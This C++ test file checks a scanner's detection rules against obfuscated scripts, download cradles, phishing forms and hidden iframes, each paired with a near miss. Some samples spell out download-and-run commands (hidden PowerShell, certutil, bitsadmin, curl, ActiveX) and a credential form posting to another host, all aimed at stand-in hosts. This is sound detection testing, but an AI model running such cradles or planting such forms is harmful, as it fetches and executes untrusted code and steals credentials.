// The built-in model evaluated by our host's model service, end to end through the entry table:
// each rule reports on a sample made for it and stays quiet on a near miss; the veto; suppressed
// codes.
#include <gtest/gtest.h>

#include <cstdio>
#include <cstring>
#include <set>
#include <string>
#include <vector>

#include "host/test_host.h"
#include "module/module_interface.h"
#include "text/dictionaries.h"

namespace {

// Feeds small scripts, pages and batch texts to the module and compares the code, verdict and name
// it reports with what each sample should yield. The sample builders produce the text, and scan()
// takes it through a new host, instance, object and scan context, reaching the module by slot(),
// and returns an Outcome that outlives them. Because no host is shared between scans, suppressed
// codes and counters from one sample cannot affect the next. The last two tests work on the
// embedded model blob itself, loading it directly and walking its rules byte by byte.
template <typename Fn>
Fn slot(u32 index) {
    // The table entries carry no type, so Fn has to be the signature that belongs to the index; a
    // mismatched pair would compile and then call through the wrong type.
    return reinterpret_cast<Fn>(module_get_api()[index]);
}

// Values copied out of a scan before its host is destroyed. The zero defaults matter: a result the
// module leaves untouched reads as code 0, which the tests take to mean no report.
struct Outcome {
    Status status = 0;
    ScanResult result = {};
    u32 evaluations = 0;
    u32 veto_queries = 0;
};

// Scans the bytes on a fresh host with the built-in model; `configure` may set suppressed codes.
template <typename Configure>
Outcome scan(const std::string& bytes, const char* name, Configure configure) {
    // Setup and teardown mirror each other: host, instance, object, scan, then scan, object,
    // instance, host. A new module resource needs its release placed before the leak check near
    // the end.
    TestHost* host = test_host_create();
    // Runs before the instance exists, so whatever the callback sets on the host is in place for
    // instance creation as well as for the scan.
    configure(host);
    Outcome out;
    ModuleInstance* instance = nullptr;
    // EXPECT is used here because the ASSERT macros return without a value and so cannot stand in
    // a function that returns an Outcome.
    EXPECT_EQ(0u, slot<EntryCreateInstance>(SLOT_CREATE_INSTANCE)(&instance, test_host_interface(host),
                                                                  test_host_context(host)));
    TestObject* obj = test_object_from_bytes(host, bytes.data(), bytes.size(), name);
    ScanContext* ctx = nullptr;
    EXPECT_EQ(0u, slot<EntryCreateScan>(SLOT_CREATE_SCAN)(
                      instance, test_host_interface(host), test_object_context(obj),
                      test_object_file(obj), test_object_size_low(obj), 0, test_object_name(obj),
                      &ctx));
    out.status = slot<EntryScan>(SLOT_SCAN)(ctx, &out.result);
    // Both counters are read through the object, so they must be fetched before
    // test_object_destroy below.
    out.evaluations = test_object_eval_runs(obj);
    out.veto_queries = test_object_veto_queries(obj);
    slot<EntryDestroyScan>(SLOT_DESTROY_SCAN)(ctx);
    test_object_destroy(obj);
    slot<EntryDestroyInstance>(SLOT_DESTROY_INSTANCE)(instance);
    // Checked after the scan, object and instance are gone but while the host still exists:
    // earlier, live resources could count as leaks, and later there is no host to ask. Every scan
    // in these tests therefore also checks for leaks and protocol errors, whatever its sample is
    // about.
    EXPECT_EQ(0u, test_host_leaks(host));
    EXPECT_EQ(0u, test_host_stats(host).protocol_errors) << test_host_last_protocol_error(host);
    test_host_destroy(host);
    return out;
}

// For samples that need no host settings: passes a callback that does nothing.
Outcome scan(const std::string& bytes, const char* name) {
    return scan(bytes, name, [](TestHost*) {});
}

std::string repeat(const std::string& piece, int n) {
    std::string s;
    for (int i = 0; i < n; ++i) s += piece;
    return s;
}

// Builds n escapes of four characters each, cycling from \x41 to \x5a and starting again after 26.
// The eight-byte buffer holds the four characters and the terminator with room to spare.
std::string hex_escapes(int n) {
    std::string s;
    for (int i = 0; i < n; ++i) {
        char b[8];
        std::snprintf(b, sizeof b, "\\x%02x", 0x41 + i % 26);
        s += b;
    }
    return s;
}

// Pseudo-random base-64 text: high byte entropy, no words.
std::string packed_text(int n) {
    static const char kAlphabet[] = "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
    std::string s;
    u32 x = 12345;
    for (int i = 0; i < n; ++i) {
        // Unsigned arithmetic wraps, and the seed is fixed, so the text is the same on every run
        // and a shorter text is a prefix of a longer one.
        x = x * 1103515245u + 12345u;
        // Takes bits from 16 upwards because the low bits of such a generator repeat after short
        // periods, which would make the text far more regular.
        s += kAlphabet[(x >> 16) % 64];
    }
    return s;
}

// The result is 4n + 36 bytes long, which the size cases rely on: 30 escapes give 156 bytes, under
// the 200 named in the table, while 45 give 216. The word eval is split in two, so it never stands
// whole in this sample.
std::string escapes_sample(int n) { return "var p = \"" + hex_escapes(n) + "\";\nwindow['ev' + 'al'](p);\n"; }
// The first call lists 30 * 5 + 1 = 151 codes. The 21 numbers after it go into a second call when
// `twice` is set and otherwise into a plain array, so the two forms differ in the number of calls
// and hardly in the amount of numbers.
std::string charcodes_sample(bool twice) {
    std::string s = "var c = String.fromCharCode(" + repeat("104,116,116,112,58,", 30) + "47);\n";
    s += twice ? "var d = String.fromCharCode(" : "var d = [";
    s += repeat("58,47,", 10) + (twice ? "1);\n" : "1];\n");
    return s;
}
// The string holds 40 * 5 = 200 percent escapes in 600 characters. Only the function receiving the
// decoded text changes with `with_eval`, so a different report can come only from that name.
std::string percent_sample(bool with_eval) {
    return "var u = \"" + repeat("%61%6c%65%72%74", 40) + "\";\n" +
           (with_eval ? "eval(decodeURIComponent(u));\n" : "run(decodeURIComponent(u));\n");
}
// Arithmetic with hundreds of modulo operators, few letters and an eval: nothing of it decodes.
std::string modulo_sample() {
    // Each copy has three percent signs, 240 in all, and the start of %9973 even has the shape of
    // an escape. With the eval at the end, the sample comes close to the percent rule without
    // holding any encoded text.
    return repeat("h=(h*31+c[i]%7)%9973|0;i=(i+1)%n;", 80) + "\neval(s);\n";
}
// Puts the script in a small document with some visible text, so that the same sample can be tried
// against the html rules.
std::string page(const std::string& script) {
    return "<html><body><script>" + script + "</script><p>" + repeat("Welcome to our pages. ", 3) +
           "</p></body></html>";
}
// The text broken into lines of `width` bytes.
std::string wrapped(const std::string& text, size_t width) {
    // `width` must be above zero, or the loop would not advance. The last piece may be shorter and
    // also gets a line break: 2000 bytes at 76 make 26 full lines and one of 24.
    std::string s;
    for (size_t i = 0; i < text.size(); i += width) s += text.substr(i, width) + "\n";
    return s;
}

// The body goes in unescaped, so it must not contain a double quote or a backslash. Line breaks
// are allowed, and the wrapped case depends on that.
std::string packed_sample(const std::string& body) { return "var k = \"" + body + "\";\neval(k);\n"; }

// One row of the table below. `what` appears in failure messages only, and `name` is compared only
// when `code` is not zero, so quiet rows leave it empty.
struct Case {
    const char* what;
    std::string bytes;
    u32 code;  // 0: no report
    const char* name;
};

// Most samples sit beside one that differs in a single property, so a changed threshold shows up
// as one named failure. When adding a rule, add both kinds of row.
TEST(ModelService, EachRuleReportsOnItsSampleAndNotOnANearMiss) {
    // The percentages in the escape labels fit the bytes that decoding would remove, not the bytes
    // the escapes occupy. Eighty escapes fill 320 bytes and shrink to 80, removing 240: of the
    // 551-byte script with eval(p) that is about 44%, and of the 910-byte widget about 26%. Other
    // rows mark edges directly, such as 100 added arrays, which still report, against 101, which
    // do not; the low-entropy row keeps the 2000-byte length but uses only four different letters.
    const Case cases[] = {
        {"escapes", escapes_sample(120), 29901, "js.obfuscated.escapes"},
        {"escapes: a quarter of a widget, run by new Function",
         repeat("function show(el) { el.className = 'open'; }\n", 12) + "var cfg = \"" + hex_escapes(80) +
             "\";\nsetTimeout(new Function(cfg), 100);\n",
         29901, "js.obfuscated.escapes"},
        {"escapes: the same quarter, nothing run",
         repeat("function show(el) { el.className = 'open'; }\n", 12) + "var cfg = \"" + hex_escapes(80) + "\";\nshow(cfg);\n",
         0, ""},
        {"charcodes: a code list among helpers, decoded in a loop and run",
         repeat("function show(el) { el.className = 'open'; }\n", 12) + "var k = [" + repeat("104,116,116,112,58,", 24) +
             "47], s = '';\nfor (var i = 0; i < k.length; i++) s += String.fromCharCode(k[i]);\n(new Function(s))();\n",
         29902, "js.obfuscated.charcodes"},
        {"charcodes: the same list decoded for a lookup",
         repeat("function show(el) { el.className = 'open'; }\n", 12) + "var k = [" + repeat("104,116,116,112,58,", 24) +
             "47], s = '';\nfor (var i = 0; i < k.length; i++) s += String.fromCharCode(k[i]);\nshow(s);\n",
         0, ""},
        {"escapes: a short injected line", escapes_sample(45), 29901, "js.obfuscated.escapes"},
        {"escapes: under 200 bytes", escapes_sample(30), 0, ""},
        {"escapes: too few removed", escapes_sample(30) + repeat("var a = b + c;\n", 20), 0, ""},
        {"escapes: 40% of the script, handed to eval",
         "var p = \"" + hex_escapes(80) + "\";\neval(p);\n" + repeat("var a = b + c;\n", 14), 29901,
         "js.obfuscated.escapes"},
        {"escapes: 40% of the script, never run",
         "var p = \"" + hex_escapes(80) + "\";\nx = p;\n" + repeat("var a = b + c;\n", 14), 0, ""},
        {"charcodes", charcodes_sample(true), 29902, "js.obfuscated.charcodes"},
        {"charcodes: one call with the codes as its list", charcodes_sample(false), 29902, "js.obfuscated.charcodes"},
        {"charcodes: one call among numbers without commas",
         "var c = String.fromCharCode(" + repeat("104,", 10) + "47);\n" + repeat("x = 1234567;\n", 40), 0, ""},
        {"percent (before escapes)", percent_sample(true), 29903, "js.obfuscated.percent"},
        {"percent without eval: still escapes", percent_sample(false), 29901, "js.obfuscated.escapes"},
        {"percent: the payload a sixth of a larger script", percent_sample(true) + repeat("var a = b % c;\n", 150),
         29903, "js.obfuscated.percent"},
        {"percent: modulo operators", modulo_sample(), 0, ""},
        {"page: percent", page(percent_sample(true)), 29905, "html.obfuscated.percent"},
        {"page: percent, the payload a sixth of larger scripts",
         page(percent_sample(true) + repeat("var a = b % c;\n", 150)), 29905, "html.obfuscated.percent"},
        {"page: modulo operators", page(modulo_sample()), 0, ""},
        {"page: percent without eval: still escapes", page(percent_sample(false)), 29906,
         "html.obfuscated.escapes"},
        {"page: escapes", page(escapes_sample(120)), 29906, "html.obfuscated.escapes"},
        {"page: escapes among much script", page(escapes_sample(60) + repeat("var a = b + c;\n", 30)), 0,
         ""},
        {"packed", packed_sample(packed_text(2000)), 29904, "js.obfuscated.packed"},
        {"packed: low entropy", packed_sample(repeat("abcd", 500)), 0, ""},
        {"packed: short", packed_sample(packed_text(600)), 0, ""},
        // Plain files whose "eval" stands only inside longer words.
        {"packed: eval inside a Slovenian word", "var k = \"" + packed_text(2000) + "\";\nrazčlenjevalnika = k;\n", 0, ""},
        {"packed: disdevall", "var k = \"" + packed_text(2000) + "\";\ndisdevall = k;\n", 0, ""},
        {"packed: GaccessibleValue", "var k = \"" + packed_text(2000) + "\";\nGaccessibleValue = k;\n", 0, ""},
        {"packed: timeval", "var k = \"" + packed_text(2000) + "\";\nstruct timeval k;\n", 0, ""},
        {"packed: FieldEvaluator", "var k = \"" + packed_text(2000) + "\";\nFieldEvaluator.k = k;\n", 0, ""},
        // A blob wrapped at 76 bytes is still one; declarations of another language in short
        // lines, one naming a function that ends in "eval(", are not.
        {"packed: wrapped at 76 bytes", packed_sample(wrapped(packed_text(2000), 76)), 29904, "js.obfuscated.packed"},
        {"packed: short lines, an identifier ending in eval(",
         wrapped(packed_text(2000), 40) + "int num_eval(int k);\n", 0, ""},
        // The families named by what the script does, each beside a near miss.
        {"downloader: fetch, save and run",
         "var h = new ActiveXObject(\"MSXML2.XMLHTTP\"); h.open(\"GET\", u, false); h.send();\n"
         "var s = new ActiveXObject(\"ADODB.Stream\"); s.Write(h.responseBody); s.SaveToFile(f, 2);\n"
         "new ActiveXObject(\"WScript.Shell\").Run(f);\n",
         29907, "js.downloader.activex"},
        {"downloader: fetch and evaluate, no shell",
         "var h = new ActiveXObject(\"MSXML2.XMLHTTP\"); h.open(\"GET\", u, false); h.send();\n"
         "var data = eval(\"(\" + h.responseText + \")\");\n",
         0, ""},
        {"cradle: hidden PowerShell web client",
         "powershell -w hidden -c \"(New-Object Net.WebClient).DownloadString('http://a.example.invalid/')\"\n",
         29910, "script.cradle.batch"},
        {"cradle: certutil's URL cache, then the file started",
         "certutil -urlcache -split -f http://a.example.invalid/t.bin %TEMP%\\t.exe\n\"%TEMP%\\t.exe\"\n",
         29910, "script.cradle.batch"},
        {"cradle: a manual's certutil -decode beside its links, no fetch option",
         "To turn the base-64 file back into bytes, run certutil -decode in.b64 out.bin (see\n"
         "https://docs.example.invalid/tools/certutil for every option).\n",
         0, ""},
        {"pdf: a form that formats its total with printf after a reader version check",
         "if (app.viewerVersion < 8) app.alert(\"Please open this form in a newer reader.\");\n"
         "var t = 0;\nfor (var i = 1; i <= 5; i++) t += eval(\"this.getField('row\" + i + \"').value\");\n"
         "this.getField(\"total\").value = util.printf(\"%.2f\", t);\n",
         0, ""},
        {"cradle: a build script checking a hash with certutil, then starting its tool",
         "@echo off\nsetlocal\ncertutil -hashfile deps.zip SHA256\ntar -xf deps.zip\nstart \"\" tools\\app.exe\n", 0, ""},
        {"cradle: an install line with a policy bypass, no hidden window",
         "powershell -ExecutionPolicy Bypass -c \"iex (New-Object Net.WebClient).DownloadString('http://a.example.invalid/')\"\n",
         0, ""},
        {"phishing: password form posting elsewhere",
         "<html><head><title>Verify your account</title></head><body><form action=\"https://c.example.invalid/p\">"
         "<input type=\"text\" name=\"u\"><input type=\"password\" name=\"p\"></form></body></html>",
         29911, "html.phish.form"},
        {"phishing: the same form under a title that only says log in",
         "<html><head><title>Log In &lsaquo; Field Notes</title></head><body><form action=\"https://c.example.invalid/login.php\">"
         "<input type=\"text\" name=\"u\"><input type=\"password\" name=\"p\"></form></body></html>",
         0, ""},
        {"phishing: the same form posting to its own path",
         "<html><head><title>Verify your account</title></head><body><form action=\"/login\">"
         "<input type=\"text\" name=\"u\"><input type=\"password\" name=\"p\"></form></body></html>",
         0, ""},
        {"iframe: a hidden frame written", page("document.write('<iframe src=\"http://a.example.invalid/\" width=\"0\" height=\"0\"></iframe>');"),
         29912, "html.redirect.iframe"},
        {"iframe: a visible frame written", page("document.write('<iframe src=\"http://a.example.invalid/\" width=560 height=315></iframe>');"),
         0, ""},
        {"chr: a quote and a line break spelt in a long script",
         "Dim q : q = Chr(34)\nDim n : n = Chr(13) & Chr(10)\n" + repeat("WScript.Echo q & \"line\" & q & n\n", 20), 0, ""},
        {"strreverse: a syntax mode listing the names",
         "var builtins = function(words) { return words; }([\"StrReverse\", \"Execute\", \"Chr\", \"Mid\"]);\n" +
             repeat("var a = b + c;\n", 20),
         0, ""},
        {"page: escapes 40% handed to eval",
         page("var p = \"" + hex_escapes(80) + "\";\neval(p);\n" + repeat("var a = b + c;\n", 14)), 29906,
         "html.obfuscated.escapes"},
        {"page: one character-code call", page(charcodes_sample(false)), 29916, "html.obfuscated.charcodes"},
        {"charcodes: a numeric table of many arrays", charcodes_sample(true) + repeat("[10,20],", 101), 0, ""},
        {"charcodes: 100 arrays", charcodes_sample(true) + repeat("[10,20],", 100), 29902, "js.obfuscated.charcodes"},
        {"charcodes: one call run by eval",
         "eval(String.fromCharCode(" + repeat("119,105,110,100,111,119,46,", 7) + "59));\n", 29902,
         "js.obfuscated.charcodes"},
        {"charcodes: one call building a lookup, nothing run",
         "var t = String.fromCharCode(" + repeat("119,105,110,100,111,119,46,", 7) + "59);\n", 0, ""},
        {"cradle: bitsadmin spelt through variables, its transfer options",
         "@echo off\nset a=bits\nset b=admin\n%a%%b% /transfer j /download http://a.example.invalid/t.bin %TEMP%\\t.exe\n"
         "start \"\" %TEMP%\\t.exe\n",
         29910, "script.cradle.batch"},
        {"cradle: curl with its silent flag, the file started",
         "@echo off\nset d=%TEMP%\\t\ncurl -s -k -o \"%d%.exe\" https://a.example.invalid/t\n"
         "if exist \"%d%.exe\" start \"\" \"%d%.exe\"\n",
         29910, "script.cradle.batch"},
    };
    for (const Case& c : cases) {
        // Pages and batch texts are scanned under the same .js name too, so the html and script
        // prefixes in the expected names must come from the content.
        Outcome o = scan(c.bytes, "sample.js");
        // Required for quiet rows as well: it shows that the model really ran and found nothing,
        // rather than that the sample was never evaluated.
        EXPECT_EQ(1u, o.evaluations) << c.what;
        EXPECT_EQ(c.code, o.result.code) << c.what;
        if (c.code) {
            // The status is tested by mask, since other bits may be set beside the reported one.
            EXPECT_NE(0u, o.status & STATUS_REPORTED) << c.what;
            EXPECT_EQ(VERDICT_DEFINITE, o.result.verdict) << c.what;
            EXPECT_STREQ(c.name, o.result.name) << c.what;
        } else {
            EXPECT_EQ(0u, o.status & STATUS_REPORTED) << c.what;
        }
    }
}

// Shows that suppression drops a single code and not the whole scan. With 29903 suppressed the
// same bytes report 29901; with both suppressed nothing is left to report, and the code stays 0.
TEST(ModelService, SuppressedCodeIsNotReportedAndTheNextRuleMay) {
    // The percent sample also meets the escape rule.
    Outcome o = scan(percent_sample(true), "sample.js", [](TestHost* h) { test_host_add_suppressed(h, 29903); });
    EXPECT_EQ(29901u, o.result.code);
    // This scan has its own host, so the list must name 29903 again; the suppression set for the
    // scan above is gone.
    o = scan(percent_sample(true), "sample.js",
             [](TestHost* h) { test_host_set_suppressed(h, {29901, 29903}); });
    EXPECT_EQ(0u, o.status & STATUS_REPORTED);
    EXPECT_EQ(0u, o.result.code);
}

// The evaluation count of 1 gives the zero veto count its meaning: the model ran, no rule matched,
// and so the host was not asked about a veto.
TEST(ModelService, EmptyListIsNeverVetoed) {
    Outcome o = scan("var a = 1;\nalert(a);\n", "plain.js");
    EXPECT_EQ(1u, o.evaluations);
    EXPECT_EQ(0u, o.veto_queries);
    EXPECT_EQ(0u, o.status & STATUS_REPORTED);
}

TEST(ModelService, BuiltInBlobIsAcceptedAndAlteredOnesAreRefused) {
    const u8* blob = nullptr;
    const u32 size = embedded_model_blob(&blob);
    TestHost* host = test_host_create();
    HostEngineTable* eng = test_host_engine_table(host);
    // All four pointers are null, so this load has to succeed without any query callback to call.
    const ModelCallbacks callbacks = {1, nullptr, nullptr, nullptr, nullptr};
    uintptr_t handle = 0;
    // ASSERT ends the test here on failure, so the free below never receives a handle that was not
    // filled in.
    ASSERT_EQ(0, eng->model_load(test_host_interface(host), test_host_context(host), &callbacks, blob,
                                 size, &handle));
    eng->model_free(test_host_interface(host), test_host_context(host), handle);
    // The alteration is made in a copy, because the embedded blob is constant and is also what the
    // other tests run on.
    std::vector<u8> copy(blob, blob + size);
    // Flips one bit and leaves the size unchanged, so the refusal cannot come from a length test.
    copy[size - 10] ^= 1;  // inside the filler: only the checksum notices
    handle = 0;
    EXPECT_NE(0, eng->model_load(test_host_interface(host), test_host_context(host), &callbacks,
                                 copy.data(), size, &handle));
    // Covers both loads: the accepted model was freed, and the refused one must not leave anything
    // allocated behind.
    EXPECT_EQ(0u, test_host_leaks(host));
    test_host_destroy(host);
}

// Every word the built-in rules count is a word of the vocabulary: the word query answers -1 for
// any other text, which fails its test, so a misspelt word would silently disable its rule.
TEST(ModelService, BuiltInRulesAskOnlyForVocabularyWords) {
    std::set<std::string> vocabulary;
    // The ids run from 1 to 1724 without gaps, as the assertion on each length requires. A larger
    // vocabulary needs this bound raised, or rules using the new words would fail here.
    for (i32 id = 1; id <= 1724; ++id) {
        u8 buffer[96] = {};
        const i32 n = dict1_copy_word(id, buffer, sizeof buffer);
        // Also protects the cast below, where a negative length would turn into a huge size.
        ASSERT_GT(n, 0) << id;
        vocabulary.insert(std::string(reinterpret_cast<const char*>(buffer), static_cast<size_t>(n)));
    }
    const u8* b = nullptr;
    const u32 size = embedded_model_blob(&b);
    // Reads little-endian values byte by byte, so neither alignment nor the byte order of the
    // machine matters; the bytes F0 4D 00 00 give 19952. Each byte is widened to u32 first, so the
    // shift by 24 cannot overflow a signed int.
    auto get32 = [&](u32 at) { return u32(b[at]) | u32(b[at + 1]) << 8 | u32(b[at + 2]) << 16 | u32(b[at + 3]) << 24; };
    auto get16 = [&](u32 at) { return u32(b[at]) | u32(b[at + 1]) << 8; };
    // The header holds the rule count at offset 16, and the first rule starts at offset 32.
    const u32 rules = get32(16);
    u32 at = 32, words = 0;
    for (u32 r = 0; r < rules; ++r) {
        ASSERT_LT(at + 40, size);
        // A rule stores its whole length in the 16 bits at offset 2, and its terms begin 40 bytes
        // in. Each term gives its own length in the same place, so both loops step by stored
        // lengths and not by fixed sizes.
        const u32 end = at + get16(at + 2);
        for (u32 t = at + 40; t < end; t += get16(t + 2)) {
            const u8 source = b[t];
            const u32 id = get32(t + 4);
            // Keeps only terms that ask one of the three word queries: 19952 counts a word, 19953
            // gives its first position and 19954 its last. Arguments of other queries, such as
            // $seq lists, are not single words and would fail the lookup.
            if ((source != 3 && source != 5 && source != 7) || id < 19952 || id > 19954) continue;
            // The argument starts 16 bytes into the term, and its length is the low half of the
            // field at offset 8; the upper half is masked off.
            const std::string argument(reinterpret_cast<const char*>(b + t + 16), get32(t + 8) & 0xFFFF);
            size_t from = 0;
            for (;;) {
                // Only source 5 packs several words into one argument, separated by bars: there
                // "a|b" is checked as "a" and then "b", while for sources 3 and 7 the whole
                // argument is one word.
                const size_t bar = source == 5 ? argument.find('|', from) : std::string::npos;
                const std::string word = argument.substr(from, bar == std::string::npos ? std::string::npos : bar - from);
                // EXPECT lets the walk go on, so one run lists every unknown word with its rule.
                // An empty piece fails too, since the vocabulary holds no empty word.
                EXPECT_TRUE(vocabulary.count(word)) << "rule " << r << ": \"" << word << "\"";
                ++words;
                // Tested after the lookup so that the last word, which has no bar behind it, is
                // still checked.
                if (bar == std::string::npos) break;
                from = bar + 1;
            }
        }
        at = end;
    }
    // Keeps the test from passing on nothing: if the layout changed and the walk matched no terms,
    // no lookup would fail, but this count would.
    EXPECT_GT(words, 100u);
}

}  // namespace
